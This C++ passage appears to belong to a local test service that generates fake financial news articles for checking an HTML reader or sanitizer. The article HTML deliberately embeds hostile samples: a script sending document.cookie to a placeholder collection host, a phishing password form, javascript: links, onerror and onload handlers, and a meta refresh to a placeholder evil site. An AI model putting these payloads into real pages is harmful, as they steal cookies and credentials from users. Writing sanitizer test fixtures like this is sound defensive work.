        if (!std::all_of(id.begin(), id.end(), [](char c) { return std::isxdigit(static_cast<unsigned char>(c)); }))
            return std::nullopt;
        return hashText(id);
    };
    // 640 by 240 matches the width and height attributes that the article pages give this image.
    if (const auto key = keyed("chart-"))
        return chartPng(*key, 640, 240);
    if (const auto key = keyed("wide-"))
        return chartPng(*key, 1600, 400);
    return std::nullopt;
}

std::string NewsDesk::articleHtml(const Story &s, std::string_view origin) const
{
    // A story without a symbol, or whose symbol is not found, falls back to "the market" and ^GSPC
    // in the text and links below.
    const Instrument *in = s.symbol.empty() ? nullptr : findInstrument(s.symbol);
    const std::string subject = in ? std::string(in->longName.empty() ? in->shortName : in->longName) : "the market";
    const std::string ticker = in ? std::string(in->symbol) : "^GSPC";
    const std::string quoteLink = "https://finance.yahoo.com/quote/" + ticker;
    std::string h;
    h += "<p>Investors spent the session weighing what the latest figures mean for " + subject + ", with <a href=\""
        + quoteLink + "\">" + ticker
        + "</a> trading in a wide range. <strong>Volumes ran above average</strong>, and <em>options activity</em> "
          "pointed to larger moves ahead.</p>\n";
    // Markup the reader has to drop is scattered among the ordinary paragraphs from here on.
    // textLength() leaves out the contents of script and style elements, so this line adds nothing
    // to the reported length.
    h += "<script>document.location='https://collect.example.test/?c='+document.cookie</script>\n";
    h += "<p>Analysts said the move reflected a shift in expectations rather than a change in fundamentals. "
         "&ldquo;The market is pricing in a softer path for rates,&rdquo; one strategist wrote, adding that "
         "earnings revisions remain positive &amp; broad.</p>\n";
    h += "<h2>What is driving the move</h2>\n";
    // The sentence belongs to the story while the attributes do not: dropping the whole element
    // would lose the introduction to the list below.
    h += "<p onclick=\"steal()\" style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:#f00\">"
         "Three themes dominated the discussion on trading desks:</p>\n";
    h += "<ul>\n<li>Guidance for the coming quarter came in ahead of consensus.</li>\n"
         "<li>Margins held up despite higher input costs.</li>\n"
         "<li>Buybacks continued at the pace announced earlier in the year.</li>\n</ul>\n";
    h += "<blockquote><p>&ldquo;We see room for further upside, but the easy gains are behind "
         "us.&rdquo;</p></blockquote>\n";
    // The picture comes from this service itself, so that it shows without any other network.
    h += "<figure><img src=\"" + std::string(origin) + "/media/news/chart-" + s.uuid.substr(0, 8)
        + ".png\" alt=\"Intraday price line of " + ticker
        + "\" width=\"640\" height=\"240\">"
          "<figcaption>Intraday moves of "
        + ticker + ". Chart: simulated data.</figcaption></figure>\n";
    h += "<iframe src=\"https://ads.example.test/frame\" width=\"600\" height=\"400\"></iframe>\n";
    h += "<h3>The numbers</h3>\n";
    h += "<ol>\n<li>Revenue grew at a high single-digit rate.</li>\n<li>Operating margin widened by half a point."
         "</li>\n<li>Free cash flow covered the dividend twice over.</li>\n</ol>\n";
    h += "<p>The figures below come from the company's filing; the field <code>regularMarketPrice</code> in the "
         "quote feed tracks the last trade.</p>\n";
    h += "<pre>Quarter   Revenue   Margin   EPS\nQ1        +6.1%     24.0%    1.52\nQ2        +7.4%     24.6%    1.61\n"
         "Q3        +8.0%     25.1%    1.70</pre>\n";
    // The button's label is ordinary text to textLength() and is included in the length.
    h += "<form action=\"https://phish.example.test/login\" method=\"post\"><input type=\"password\" name=\"pw\">"
         "<button type=\"submit\">Verify your account</button></form>\n";
    h += "<style>body { display: none } a { color: red }</style>\n";
    // The second link spells its scheme in mixed case, so a case-sensitive comparison would miss
    // it.
    h += "<p>For the full data set, <a href=\"javascript:alert(document.cookie)\">open the interactive table</a> or "
         "<a href=\"JaVaScRiPt:alert(2)\" onmouseover=\"alert(3)\">view the raw numbers</a>. Background reading is "
         "on <a href=\"https://www.sec.gov/edgar/search/\" target=\"_blank\" rel=\"noopener\">the filings index</a>."
         "</p>\n";
    h += "<img src=\"x\" onerror=\"alert('img')\">\n";
    // data: pictures are never loaded; the reader shows the alt text in a frame.
    h += "<img src=\"" + std::string(kFigurePng) + "\" alt=\"Sector heat map (an inline data: picture)\">\n";
    h += "<svg onload=\"alert('svg')\"><circle r=\"10\"></circle></svg>\n";
    h +=
        "<object data=\"https://ads.example.test/movie.swf\"></object><embed src=\"https://ads.example.test/x.swf\">\n";
    h += "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example.test\">\n";
    // A varying number of closing paragraphs, so that article lengths differ.
    static constexpr std::string_view extra[] = {
        "Trading desks expect the focus to shift to next week's economic calendar, with inflation and retail "
        "figures due.",
        "Some portfolio managers said they were adding to positions on weakness, while others preferred to wait "
        "for clearer guidance.",
        "Credit markets were calm, and spreads on investment-grade bonds held near their tightest levels of the "
        "year.",
        "Currency moves played a part as well: a firmer dollar weighs on the overseas earnings of large exporters.",
        "Longer term, analysts point to investment plans and pricing power as the figures to watch.",
    };
    // Hashing the uuid gives a story the same ending on each request. pick % 6 sets the number of
    // paragraphs, from none to five, and pick / 7 the first one: 20 gives two paragraphs, entries
    // 2 and 3. At most five consecutive entries are taken, so none repeats.
    const std::uint64_t pick = hashText(s.uuid);
    for (std::uint64_t k = 0; k < pick % (std::size(extra) + 1); ++k)
        h += "<p>" + std::string(extra[(pick / 7 + k) % std::size(extra)]) + "</p>\n";
    h += "<hr>\n";
    h += "<p>This article was generated by the local stand-in service and is not investment advice.</p>";
    // The special bodies extend the ordinary story in h and do not replace it. FetchFailed and
    // NotReadable do not get here, as article() handles them beforehand.
    switch (s.body) {
    case Body::Showcase:
        return showcaseHtml(s.uuid, origin) + h;
    case Body::Hostile:
        // The tricks come last, so their unclosed and stray tags cannot disturb the ordinary story
        // in front of them.
        return h + hostileHtml();
    case Body::Large: {
        // About five megabytes: the whole story over and over, each part under its own heading.
        std::string large;
        // Reserves more than the target because the loop stops after the part that crosses five
        // million bytes, and that part needs room too.
        large.reserve(5'100'000);
        for (int part = 1; large.size() < 5'000'000; ++part)
            large += "<h2>Part " + std::to_string(part) + "</h2>\n" + h + "\n";
        return large;
    }
    case Body::Deep: {
        // Ten thousand nested elements around the last paragraph.
        std::string deep = h;
        for (int i = 0; i < 10'000; ++i)
            deep += i % 2 ? "<blockquote>" : "<div>";
        deep += "<p>At the bottom of ten thousand nested elements, the text is still here.</p>";
        // Closes in reverse order with the same parity test, so the tags pair up: i = 9,999 opened
        // the innermost blockquote and closes first. The index must be signed, or the i >= 0 test
        // would not end the loop.
        for (int i = 9'999; i >= 0; --i)
            deep += i % 2 ? "</blockquote>" : "</div>";
        return deep;
    }
    default:
        return h;
    }
}

} // namespace veltroa::devservice
